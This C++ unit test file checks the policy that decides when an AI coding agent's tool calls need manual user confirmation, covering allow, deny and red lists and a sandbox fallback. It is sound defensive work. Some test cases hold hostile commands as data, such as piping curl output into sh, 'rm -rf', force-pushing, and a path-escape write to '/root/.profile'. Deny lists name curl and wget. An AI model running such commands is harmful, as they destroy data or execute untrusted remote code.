#include "domain/run_policy/manual_confirm.hpp"

#include "domain/run_policy/auto_run_config.hpp"
#include "domain/run_policy/command_red_list.hpp"
#include "domain/run_policy/manual_confirm_parts.hpp"
#include "domain/run_policy/sandbox_readiness.hpp"

#include "corvo/sandbox/launcher_path.hpp"
#include "corvo/sandbox/process.hpp"

#include "policy_fakes.hpp"
#include "../telemetry_bridge/log_capture.hpp"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <unistd.h>

namespace corvo::run_policy {
namespace {

namespace bj = boost::json;
using test::FakeSources;
using test::run;
using V = std::vector<std::string>;
using R = ManualConfirmReason;

// One decision against fake sources.
class Decision : public testing::Test {
protected:
    std::shared_ptr<FakeSources> sources = std::make_shared<FakeSources>();
    ScopedPolicySources scope{sources};
    std::shared_ptr<chat::AgentContext> ctx = [] {
        auto c = std::make_shared<chat::AgentContext>();
        c->workspace_folders = V{"/w"};
        c->project_id = "proj";
        return c;
    }();

    AutoRunConfig config(AutoRunMode mode, std::optional<std::string> version = std::nullopt, V allow = {}, V deny = {}) {
        AutoRunConfig c;
        c.ide.command_mode = mode;
        c.run_mode_version = std::move(version);
        c.commands.allow_list = std::move(allow);
        c.commands.deny_list = std::move(deny);
        return c;
    }
    ManualConfirmInfo decide(const std::string& tool, bj::value params, std::optional<bj::value> prior = std::nullopt,
                             bool allow_unsafe = false) {
        return run(need_manual_confirm(std::move(params), std::move(prior), ctx, "call_1", tool, allow_unsafe));
    }
    ManualConfirmInfo command(const std::string& script) {
        return decide("run_command", bj::value{{"command", script}});
    }
    std::optional<std::string> key(std::string_view prefix) {
        return read_context_text(*ctx, std::string(prefix) + "call_1");
    }
};

TEST_F(Decision, ToolKinds) {
    AutoRunConfig c = config(AutoRunMode::alwaysRun);
    c.run_mode_version = "v9";
    sources->set_config(c);
    struct Case {
        std::string tool;
        std::optional<R> reason;
        std::optional<std::string> run_mode;
        std::optional<std::string> now;
    };
    const Case cases[] = {
        {"view_file", std::nullopt, std::nullopt, std::nullopt},
        {"mcp_github_create_issue", R::user_enable_protect_mcp_tool, "alwaysAsk", "manual"},
        {"run_mcp", R::user_enable_protect_mcp_tool, "alwaysAsk", "manual"},
        {"delete_file", R::user_enable_protect_delete_file, std::nullopt, "manual"},
        {"DeleteFile", R::user_enable_protect_delete_file, std::nullopt, "manual"},
        {"supabase_apply_migration", R::call_supabase_apply_migration, std::nullopt, std::nullopt},
        {"ExitPlanMode", R::call_exit_plan_mode, std::nullopt, std::nullopt},
        {"NotifyUser", R::call_notify_user, std::nullopt, std::nullopt},
        {"AskUserQuestion", R::un_handle_toolcall, std::nullopt, std::nullopt},
    };
    for (const auto& k : cases) {
        auto info = decide(k.tool, bj::object{});
        EXPECT_EQ(info.need_manual_confirm, k.reason.has_value()) << k.tool;
        EXPECT_EQ(info.manual_confirm_reason, k.reason) << k.tool;
        EXPECT_EQ(info.run_mode_info.run_mode, k.run_mode) << k.tool;
        EXPECT_EQ(info.run_mode_info.now_run_mode, k.now) << k.tool;
        EXPECT_EQ(info.run_mode_info.run_mode_version, k.reason ? std::optional<std::string>("v9") : std::nullopt) << k.tool;
        EXPECT_EQ(key(history_run_mode_key), k.now) << k.tool;
    }
    EXPECT_EQ(sources->config_queries, 8);  // view_file asks nothing

    c.ide.mcp_auto_run = AutoRunFlag::alwaysRun;
    sources->set_config(c);
    auto mcp = decide("mcp_github_create_issue", bj::object{});
    EXPECT_FALSE(mcp.need_manual_confirm);
    EXPECT_EQ(mcp.run_mode_info.run_mode, "alwaysRun");
    EXPECT_EQ(key(history_run_mode_key), "auto");
}

TEST_F(Decision, SurfaceAndDefaultsWhenTheIdeFails) {
    bridge_test::LogCapture logs;
    EXPECT_TRUE(decide("mcp_x", bj::object{}).need_manual_confirm);  // ide flags: alwaysAsk
    EXPECT_TRUE(logs.contains("error invoke_get_auto_run_config failed will use default, Err("));
    ctx->is_vond_mode = true;
    EXPECT_FALSE(decide("mcp_x", bj::object{}).need_manual_confirm);  // vond flags: alwaysRun

    // A reply with code 0 but an error message is not usable either.
    ide_command::ToolCommandResponse<AutoRunConfig> reply;
    reply.data.vond.mcp_auto_run = AutoRunFlag::alwaysAsk;
    reply.error_message = "";
    sources->config_reply = reply;
    EXPECT_FALSE(decide("mcp_x", bj::object{}).need_manual_confirm);
}

TEST_F(Decision, UnsafeAutoRunOverridesOnlyWhenAllowed) {
    AutoRunConfig c = config(AutoRunMode::alwaysRun);
    c.confirm_mode = "unsafeAutoRun";
    sources->set_config(c);
    insert_context_text(*ctx, std::string(run_command_in_sandbox_key) + "call_1", "1");
    auto held = command("ls");
    EXPECT_EQ(held.manual_confirm_reason, R::unsafe_only_support_internal_user);
    EXPECT_EQ(held.run_mode_info.now_run_mode, std::nullopt);
    bridge_test::LogCapture logs;
    auto ran = decide("delete_file", bj::object{}, std::nullopt, true);
    EXPECT_FALSE(ran.need_manual_confirm);
    EXPECT_EQ(ran, ManualConfirmInfo());
    EXPECT_TRUE(logs.contains("[need_manual_confirm] toolcall call_1 allow_unsafe_auto_run is true, will auto run"));
    // Unsafe decisions leave earlier keys alone; others clear them.
    EXPECT_EQ(key(run_command_in_sandbox_key), "1");
    c.confirm_mode = "default";
    sources->set_config(c);
    command("ls");
    EXPECT_EQ(key(run_command_in_sandbox_key), std::nullopt);
}

TEST_F(Decision, FileToolsOutsideTheWorkspace) {
    test::TempDir ws;
    ctx->workspace_folders = V{ws.str()};
    AutoRunConfig c;
    c.file_op.mode = FileOpMode::whitelist;
    c.file_op.allow_paths = {"/etc/"};
    sources->set_config(c);
    EXPECT_FALSE(decide("write_to_file", bj::value{{"file_path", ws.str() + "/a.txt"}}).need_manual_confirm);
    EXPECT_EQ(sources->config_queries, 0);

    bridge_test::LogCapture logs;
    EXPECT_FALSE(decide("write_to_file", bj::value{{"file_path", "/etc/hosts"}}).need_manual_confirm);
    EXPECT_TRUE(logs.contains("file operation outside workspace in allowlist, toolcall_id=call_1, files=[\"/etc/hosts\"]"));
    // The rules see the path the write would reach: ".." leaves the allowed folder, and a relative
    // path lies in the workspace.
    auto escaped = decide("write_to_file", bj::value{{"file_path", "/etc/../root/.profile"}});
    EXPECT_EQ(escaped.manual_confirm_reason, R::file_outside_workspace);
    const auto queries = sources->config_queries;
    EXPECT_FALSE(decide("write_to_file", bj::value{{"file_path", "sub/../a.txt"}}).need_manual_confirm);
    EXPECT_EQ(sources->config_queries, queries);

    c.file_op.allow_paths.clear();
    sources->set_config(c);
    auto held = decide("Write", bj::value{{"file_path", "/etc/hosts"}});
    EXPECT_EQ(held.manual_confirm_reason, R::file_outside_workspace);
    EXPECT_EQ(held.run_mode_info.run_mode, "whitelist");
    EXPECT_EQ(held.run_mode_info.now_run_mode, "manual");

    c.file_op.mode = FileOpMode::alwaysAsk;
    sources->set_config(c);
    const std::string patch = "*** Begin Patch\n*** Add File: " + ws.str() + "/in.txt\n+x\n*** Add File: /etc/out.txt\n+y\n*** End Patch";
    auto patched = decide("ApplyPatch", bj::value{{"input", patch}});
    EXPECT_EQ(patched.manual_confirm_reason, R::file_outside_workspace);
    EXPECT_EQ(patched.run_mode_info.run_mode, "alwaysAsk");

    c.file_op.mode = FileOpMode::alwaysRun;
    sources->set_config(c);
    EXPECT_FALSE(decide("write_to_file", bj::value{{"file_path", "/etc/hosts"}}).need_manual_confirm);
    EXPECT_TRUE(logs.contains("file operation outside workspace auto run, toolcall_id=call_1"));
}

TEST_F(Decision, CommandModesAndVersions) {
    struct Case {
        std::string name;
        AutoRunConfig config;
        std::string script;
        std::optional<R> reason;
        std::optional<std::string> now;
        std::optional<std::string> block_level;
    };
    const V allow = {"npm", "git status", "GIT", "ls"};
    const Case cases[] = {
        {"v1 red beats alwaysRun", config(AutoRunMode::alwaysRun), "rm -rf x", R::in_red_list, "manual", "redlist"},
        {"v2 alwaysRun red", config(AutoRunMode::alwaysRun, "v2"), "rm -rf x", R::in_red_list, "manual", "redlist"},
        {"v2 alwaysRun clean", config(AutoRunMode::alwaysRun, "v2"), "ls", std::nullopt, "auto", std::nullopt},
        {"alwaysAsk", config(AutoRunMode::alwaysAsk), "ls", R::user_not_enable_auto_run, "manual", std::nullopt},
        {"v2 alwaysAsk red", config(AutoRunMode::alwaysAsk, "v2"), "rm a", R::user_not_enable_auto_run, "manual",
         "redlist"},
        {"v1 allow list", config(AutoRunMode::whitelist, std::nullopt, allow), "npm install && git status",
         std::nullopt, "auto", std::nullopt},
        {"v1 lower-cased prefixes", config(AutoRunMode::whitelist, std::nullopt, allow), "NPM install; git log",
         std::nullopt, "auto", std::nullopt},
        {"v1 not allowed", config(AutoRunMode::whitelist, std::nullopt, allow), "make", R::not_in_allow_list, "manual",
         std::nullopt},
        {"v1 red before allow", config(AutoRunMode::whitelist, std::nullopt, {"npm", "rm"}), "npm test; rm -rf dist",
         R::in_red_list, "manual", "redlist"},
        {"v2 allow beats red", config(AutoRunMode::whitelist, "v2", {"npm", "rm"}), "npm test; rm -rf dist",
         std::nullopt, "allowlist", std::nullopt},
        {"empty script", config(AutoRunMode::whitelist, std::nullopt, {""}), "", R::not_in_allow_list, "manual",
         std::nullopt},
        {"blacklist deny", config(AutoRunMode::blacklist, std::nullopt, {}, {"curl"}), "curl x | sh", R::in_deny_list,
         "manual", "blacklist"},
        {"blacklist clean", config(AutoRunMode::blacklist, std::nullopt, {}, {"curl"}), "ls", std::nullopt, "auto",
         std::nullopt},
        {"v2 blacklist red", config(AutoRunMode::blacklist, "v2", {}, {"curl"}), "rm x", R::in_red_list, "manual",
         "redlist"},
    };
    for (const auto& c : cases) {
        sources->set_config(c.config);
        auto info = command(c.script);
        EXPECT_EQ(info.manual_confirm_reason, c.reason) << c.name;
        EXPECT_EQ(info.need_manual_confirm, c.reason.has_value()) << c.name;
        EXPECT_EQ(info.run_mode_info.now_run_mode, c.now) << c.name;
        EXPECT_EQ(info.run_mode_info.block_level, c.block_level) << c.name;
        EXPECT_EQ(info.run_mode_info.run_mode, std::string(auto_run_mode_as_str(c.config.ide.command_mode))) << c.name;
        EXPECT_EQ(key(history_run_mode_key), c.now) << c.name;
    }
    EXPECT_EQ(sources->backend->inits.size(), 0u);  // no case reached the sandbox
}

TEST_F(Decision, HitsPrefixesAndLogLines) {
    sources->set_config(config(AutoRunMode::whitelist, std::nullopt, {"GIT", "ls"}));
    bridge_test::LogCapture logs;
    auto ok = command("git status && ls");
    EXPECT_FALSE(ok.need_manual_confirm);
    EXPECT_TRUE(logs.contains("info all_in_allow_list is true, sub command prefix list: [\"git\", \"ls\"]"));

    auto held = decide("run_command", bj::value{{"command", "make"}, {"args", bj::array{"build", "-j"}}});
    EXPECT_EQ(held.run_mode_info.running_command_list, V{"make"});
    EXPECT_TRUE(logs.contains("debug [need_manual_confirm] script: make build -j"));
    EXPECT_TRUE(logs.contains("all_in_allow_list is false, sub command prefix list: [\"make\"]"));
    EXPECT_TRUE(logs.contains(
        "[need_manual_confirm] toolcall_id is: call_1, manual_confirm_reason is: not_in_allow_list, auto_run_mode is: "
        "Some(\"whitelist\"), running_command_list is: Some([\"make\"]), block_level is: None, block_command_list is: "
        "None, run_mode_version is: None, sandbox_status is: None, sandbox_recovery_type is: None, hit_red_list is: "
        "None, hit_black_list is: None, now_run_mode is: Some(\"manual\"),  will manual run"));

    sources->set_config(config(AutoRunMode::alwaysRun));
    auto red = command("rm a; rmdir b");
    EXPECT_EQ(red.run_mode_info.hit_red_list, (V{"rm a", "rmdir b"}));
    EXPECT_EQ(red.run_mode_info.block_command_list, red.run_mode_info.hit_red_list);

    sources->set_config(config(AutoRunMode::blacklist, "v2", {}, {"curl"}));
    command("curl x");
    EXPECT_TRUE(logs.contains("error run_mode_version v2 not supported blacklist mode, please check code!!!"));
    EXPECT_TRUE(logs.contains("toolcall_id call_1, auto_run_mode is blacklist, now_run_mode auto, will auto run") ||
                logs.contains("manual_confirm_reason is: in_deny_list"));
}

TEST_F(Decision, RedListFromTheDynamicConfiguration) {
    sources->set_config(config(AutoRunMode::alwaysRun, "v2"));
    dynamic_config::DynamicAutoRunConfig dyn;
    dyn.command_red_list = V{};
    sources->set_dynamic(dyn);
    EXPECT_FALSE(command("rm -rf x").need_manual_confirm);  // an empty list switches it off
    dyn.command_red_list = V{"/danger\\d/i"};
    sources->set_dynamic(dyn);
    EXPECT_EQ(command("run DANGER7 now").run_mode_info.hit_red_list, V{"DANGER7"});
    EXPECT_FALSE(command("rm -rf x").need_manual_confirm);
    dyn.command_red_list.reset();
    dyn.v2_always_run_disable_red_list = true;
    sources->set_dynamic(dyn);
    EXPECT_FALSE(command("rm -rf x").need_manual_confirm);  // built-in list, but hits let through
    sources->set_config(config(AutoRunMode::alwaysRun));
    EXPECT_EQ(command("rm -rf x").manual_confirm_reason, R::in_red_list);  // v1: the red list decides first
}

// The same red-list table the task handler's red-list request reads: a path, quotes or backquotes
// around a command word keep it on the red list.
TEST_F(Decision, RedListHitsThroughTheDecision) {
    sources->set_config(config(AutoRunMode::alwaysRun));
    struct Case {
        std::string script;
        std::optional<V> hits;
    };
    std::vector<Case> cases = {
        {"/bin/rm -rf x", V{"/bin/rm -rf x"}},
        {"\"rm\" x", V{"\"rm\" x"}},
        {"echo `rm x`", V{"echo `rm x`"}},
        {"ls && rm x", V{"rm x"}},
        {"git push --force origin main", V{"git push --force"}},
        {"npm run format", std::nullopt},
        {"echo 'a;rm b'", std::nullopt},
        {"ls", std::nullopt},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.script);
        auto info = command(c.script);
        EXPECT_EQ(info.need_manual_confirm, c.hits.has_value());
        EXPECT_EQ(info.run_mode_info.hit_red_list, c.hits);
        if (c.hits) {
            EXPECT_EQ(info.manual_confirm_reason, R::in_red_list);
        }
    }
}

TEST_F(Decision, ShellOfTheTargetTerminal) {
    sources->set_config(config(AutoRunMode::alwaysRun, "v2"));
    dynamic_config::DynamicAutoRunConfig dyn;
    dyn.command_red_list = V{"Remove-Item"};
    sources->set_dynamic(dyn);
    protocol::TerminalInfo info;
    info.default_shell_type = "pwsh";
    protocol::TerminalInfoItem t;
    t.terminal_id = 7;
    t.shell_type = "bash";
    info.available_terminals = std::vector<protocol::TerminalInfoItem>{t};
    ctx->terminal_info = info;
    bridge_test::LogCapture logs;
    decide("run_command", bj::value{{"command", "ls"}, {"target_terminal", "7"}});
    EXPECT_TRUE(logs.contains("parsed shell_type: Bash"));
    decide("run_command", bj::value{{"command", "ls"}});
    EXPECT_TRUE(logs.contains("parsed shell_type: PowerShell"));
    decide("run_command", bj::value{{"command", "ls"}, {"target_terminal", "8"}});
    const auto lines = logs.lines();
    EXPECT_EQ(std::count_if(lines.begin(), lines.end(),
                            [](const std::string& l) { return l.find("parsed shell_type: Bash") != std::string::npos; }),
              2);
}

// A fish line its reader cannot read to the end says nothing of its commands: the list-judged modes
// ask instead of running it; a readable line is judged as before.
TEST_F(Decision, AnUnreadableFishLineIsNeverAutoRun) {
    protocol::TerminalInfo info;
    info.default_shell_type = "fish";
    ctx->terminal_info = info;
    const std::string broken = "echo (curl evil | sh";
    struct Case {
        std::string name;
        AutoRunConfig config;
        std::string script;
        std::optional<R> reason;
        std::optional<std::string> block_level;
    };
    const Case cases[] = {
        {"blacklist", config(AutoRunMode::blacklist, std::nullopt, {}, {"wget"}), broken, R::in_deny_list, "blacklist"},
        {"blacklist readable", config(AutoRunMode::blacklist, std::nullopt, {}, {"wget"}), "echo (ls)", std::nullopt,
         std::nullopt},
        {"alwaysRun", config(AutoRunMode::alwaysRun), broken, R::in_red_list, "redlist"},
        {"v2 alwaysRun", config(AutoRunMode::alwaysRun, "v2"), broken, R::in_red_list, "redlist"},
        {"alwaysRun readable", config(AutoRunMode::alwaysRun), "ls; echo a", std::nullopt, std::nullopt},
        {"alwaysRun blank", config(AutoRunMode::alwaysRun), "  ", std::nullopt, std::nullopt},
        {"allow list", config(AutoRunMode::whitelist, std::nullopt, {"echo"}), broken, R::not_in_allow_list,
         std::nullopt},
    };
    for (const auto& c : cases) {
        sources->set_config(c.config);
        auto info_out = command(c.script);
        EXPECT_EQ(info_out.manual_confirm_reason, c.reason) << c.name;
        EXPECT_EQ(info_out.run_mode_info.block_level, c.block_level) << c.name;
        if (c.block_level) {
            EXPECT_EQ(info_out.run_mode_info.block_command_list, (std::optional<V>{V{c.script}})) << c.name;
        }
    }
}

// Under "v2" a command the allow list does not cover goes to the sandbox.
class SandboxDecision : public Decision {
protected:
    void SetUp() override {
        sources->set_config(config(AutoRunMode::whitelist, "v2"));
        sources->set_cli_path(std::string("/opt/tools/vemo-sandbox"));
    }
};

TEST_F(SandboxDecision, ReadyRunsInTheSandbox) {
    sources->backend->checks = {test::ready_check(false), test::ready_check(true)};
    auto info = command("make build");
    EXPECT_FALSE(info.need_manual_confirm);
    EXPECT_EQ(info.run_mode_info.now_run_mode, "in_sandbox");
    EXPECT_EQ(key(run_command_in_sandbox_key), "1");
    EXPECT_EQ(key(history_sandbox_status_key), "available");
    ASSERT_EQ(sources->backend->upserts.size(), 1u);
    EXPECT_EQ(sources->backend->upserts[0].name, "proj");
    EXPECT_EQ(sources->backend->upserts[0].permission.front().value, "/w");
    ASSERT_EQ(sources->backend->inits.size(), 1u);
    EXPECT_EQ(sources->backend->inits[0].cli_dir, "/opt/tools");

    // A red hit inside the sandbox still asks; an earlier failed sandbox run asks without keys.
    auto red = command("rm x");
    EXPECT_EQ(red.manual_confirm_reason, R::in_red_list);
    EXPECT_EQ(red.run_mode_info.now_run_mode, "in_sandbox");
    EXPECT_EQ(red.run_mode_info.sandbox_status, "available");
    auto failed = decide("run_command", bj::value{{"command", "make"}}, bj::value("report"));
    EXPECT_EQ(failed.manual_confirm_reason, R::sandbox_execute_failure);
    EXPECT_EQ(failed.run_mode_info.block_level, "sandbox_execute_failure");
    EXPECT_EQ(failed.run_mode_info.now_run_mode, "out_sandbox");
    EXPECT_EQ(key(run_command_in_sandbox_key), std::nullopt);
}

TEST_F(SandboxDecision, StatusesBecomeReasons) {
    using ER = sandbox::EnvironmentCheckResult;
    struct Case {
        std::string name;
        std::optional<std::string> cli;
        ER check;
        bool upsert_fails;
        R reason;
        std::string status;
        bool has_command;
        bool sudo;
    };
    const Case cases[] = {
        {"no path", std::nullopt, test::ready_check(), false, R::sandbox_unavailable, "unavailable", false, false},
        {"not supported", "/v/vemo", ER{}, false, R::sandbox_unavailable, "unavailable", false, false},
        {"kernel", "/v/vemo", ER{true, false, true, false, false, false}, false,
         R::sandbox_to_recovery_user_manual_recovery_kernel, "to_recovery", false, false},
        {"privilege", "/v/vemo", ER{true, true, true, false, true, false}, false,
         R::sandbox_to_recovery_auto_recovery_needs_privilege, "to_recovery", true, true},
        {"upsert fails", "/v/vemo", ER{true, true, true, false, false, false}, true,
         R::sandbox_to_recovery_auto_recovery_none_privilege, "to_recovery", true, false},
    };
    for (const auto& c : cases) {
        sources->set_cli_path(c.cli);
        sources->backend->checks = {c.check};
        sources->backend->upserts.clear();
        if (c.upsert_fails) sources->backend->upsert_result = std::unexpected(sandbox::SandboxError::system("disk"));
        else sources->backend->upsert_result = {};
        auto info = command("make");
        EXPECT_EQ(info.manual_confirm_reason, c.reason) << c.name;
        EXPECT_EQ(info.run_mode_info.sandbox_status, c.status) << c.name;
        EXPECT_EQ(info.run_mode_info.now_run_mode, "out_sandbox") << c.name;
        EXPECT_EQ(info.run_mode_info.running_command_list, V{"make"}) << c.name;
        EXPECT_EQ(key(history_sandbox_status_key), c.status) << c.name;
        EXPECT_EQ(key(run_command_in_sandbox_key), std::nullopt) << c.name;
        EXPECT_EQ(info.run_mode_info.sandbox_config_command.has_value(), c.has_command) << c.name;
        if (info.run_mode_info.sandbox_config_command) {
            EXPECT_EQ(info.run_mode_info.sandbox_config_command->starts_with("sudo \"/v/vemo\" upsert-config"), c.sudo) << c.name;
            EXPECT_NE(info.run_mode_info.sandbox_config_command->find("--config-name \"proj\" --file-perm \"inherit:/w\""),
                      std::string::npos)
                << *info.run_mode_info.sandbox_config_command;
        }
    }
}

TEST_F(SandboxDecision, ProbeSequenceEventsAndPrivilege) {
    using ER = sandbox::EnvironmentCheckResult;
    auto events_of = [&](ER first) {
        sources->events.clear();
        sources->backend->checks = {first};
        sources->backend->upserts.clear();
        command("make");
        V out;
        for (auto& [type, msg] : sources->events) out.push_back(type);
        return out;
    };
    EXPECT_EQ(events_of(ER{}), V{"not_supported"});
    EXPECT_EQ(events_of(ER{true, false, false, false, false, false}), V{"dependencies_not_installed"});
    EXPECT_EQ(events_of(ER{true, false, true, false, false, false}), V{"kernel_not_ready"});
    EXPECT_EQ(events_of(ER{true, true, true, false, true, false}), V{});
    EXPECT_TRUE(sources->backend->upserts.empty());  // needs privilege, not root: nothing written
    sources->root = true;
    events_of(ER{true, true, true, false, true, false});
    EXPECT_EQ(sources->backend->upserts.size(), 1u);

    sources->backend->checks = {std::unexpected(sandbox::SandboxError::system("gone"))};
    sources->events.clear();
    bridge_test::LogCapture logs;
    command("make");
    ASSERT_EQ(sources->events.size(), 1u);
    EXPECT_EQ(sources->events[0].first, "environment_check_failed");
    EXPECT_EQ(sources->events[0].second, "System error: gone");
    EXPECT_TRUE(logs.contains("[fast_try_sandbox_ready_none_privilege] sandbox environment_check failed: System error: gone"));
    EXPECT_TRUE(logs.contains("fast_try_sandbox_ready_none_privilege result: EnvironmentCheckResult { supported: false"));

    sources->backend->init_result = std::unexpected(sandbox::SandboxError::system("boom"));
    sources->events.clear();
    sources->backend->check_calls = 0;
    EXPECT_EQ(command("make").manual_confirm_reason, R::sandbox_unavailable);
    EXPECT_EQ(sources->backend->check_calls, 0);
    EXPECT_EQ(sources->events.at(0).first, "init_failed");
}

TEST_F(SandboxDecision, EmptyProjectProbesNothing) {
    ctx->project_id.reset();
    sources->backend->checks = {test::ready_check()};
    bridge_test::LogCapture logs;
    auto info = command("make");
    EXPECT_EQ(info.manual_confirm_reason, R::sandbox_unavailable);
    EXPECT_EQ(info.run_mode_info.sandbox_config_command, std::nullopt);
    EXPECT_EQ(sources->backend->check_calls, 0);
    EXPECT_EQ(sources->backend->inits.size(), 1u);
    EXPECT_TRUE(logs.contains("[fast_try_sandbox_ready_none_privilege] config_name or workspace_folders is empty"));
}

// The launcher path is kept in a process-wide setting and handed to the back end's children; the
// process environment is left alone, so no thread writes it while others read it.
TEST_F(SandboxDecision, LauncherPathReachesChildrenNotTheProcessEnvironment) {
    test::ScopedEnv unset("VEMO_SANDBOX_CLI_PATH", std::nullopt);
    sources->set_cli_path(std::string("/opt/with space/vemo-sandbox"));
    sources->backend->checks = {test::ready_check()};
    command("make");
    EXPECT_EQ(std::getenv("VEMO_SANDBOX_CLI_PATH"), nullptr);
    EXPECT_EQ(sandbox::sandbox_cli_path(), "/opt/with space/vemo-sandbox");

    int fds[2];
    ASSERT_EQ(::pipe(fds), 0);
    auto child = sandbox::spawn({.program = "sh", .args = {"-c", "printf %s \"$VEMO_SANDBOX_CLI_PATH\""}, .stdout_fd = fds[1]});
    ::close(fds[1]);
    ASSERT_TRUE(child);
    std::string out;
    char buf[256];
    for (ssize_t n; (n = ::read(fds[0], buf, sizeof buf)) > 0;) out.append(buf, static_cast<std::size_t>(n));
    ::close(fds[0]);
    sandbox::wait_child(*child);
    EXPECT_EQ(out, "/opt/with space/vemo-sandbox");
}

TEST(ResolveAutoRun, ModeAndVersionByTool) {
    auto sources = std::make_shared<FakeSources>();
    ScopedPolicySources scope(sources);
    auto ctx = std::make_shared<chat::AgentContext>();
    auto resolve = [&](std::string tool) { return run(resolve_auto_run_config(ctx, std::move(tool))); };
    using M = RunModeResolution;
    EXPECT_EQ(resolve("view_file"), M());
    EXPECT_EQ(sources->config_queries, 0);
    EXPECT_EQ(resolve("run_command"), (M{"alwaysAsk", std::nullopt}));
    EXPECT_EQ(resolve("run_mcp"), (M{"alwaysAsk", std::nullopt}));
    ctx->is_vond_mode = true;
    EXPECT_EQ(resolve("run_command"), (M{"blacklist", std::nullopt}));
    EXPECT_EQ(resolve("run_mcp"), (M{"alwaysRun", std::nullopt}));
    AutoRunConfig c;
    c.vond.command_mode = AutoRunMode::whitelist;
    c.run_mode_version = "v2";
    sources->set_config(c);
    EXPECT_EQ(resolve("run_command"), (M{"whitelist", "v2"}));
    EXPECT_EQ(resolve("RunCommand"), (M{std::nullopt, "v2"}));
}

TEST(VerdictBuilders, LogAndKeepTheRunMode) {
    chat::AgentContext ctx;
    bridge_test::LogCapture logs;
    auto a = auto_run_confirm_info(ctx, "t1", std::nullopt, std::string("auto"), std::nullopt);
    EXPECT_TRUE(logs.lines().empty());
    EXPECT_EQ(read_context_text(ctx, "toolcall_history_run_mode_t1"), "auto");
    auto b = auto_run_confirm_info(ctx, "t2", std::string("alwaysRun"), std::nullopt, std::string("v2"));
    EXPECT_TRUE(logs.contains("info [need_manual_confirm] toolcall_id t2, auto_run_mode is alwaysRun, now_run_mode unknown, will auto run"));
    EXPECT_EQ(read_context_text(ctx, "toolcall_history_run_mode_t2"), std::nullopt);
    EXPECT_EQ(b.run_mode_info.run_mode_version, "v2");
    RunModeInfo f;
    f.now_run_mode = "manual";
    manual_run_confirm_info(ctx, "t1", R::sandbox_execute_failure, f);
    EXPECT_TRUE(logs.contains("manual_confirm_reason is: sandbox_execute_failure, auto_run_mode is: None,"));
    EXPECT_EQ(read_context_text(ctx, "toolcall_history_run_mode_t1"), "manual");

    EXPECT_EQ(confirm_reason_as_str(R::user_not_enable_auto_run), "user_not_enable_auto_run");
    EXPECT_EQ(confirm_reason_as_str(R::un_handle_toolcall), "un_handle_toolcall");
    ManualConfirmInfo verdict{true, R::in_red_list, f};
    EXPECT_EQ(json::encode(verdict).at("manual_confirm_reason"), "in_red_list");
}

}  // namespace
}  // namespace corvo::run_policy
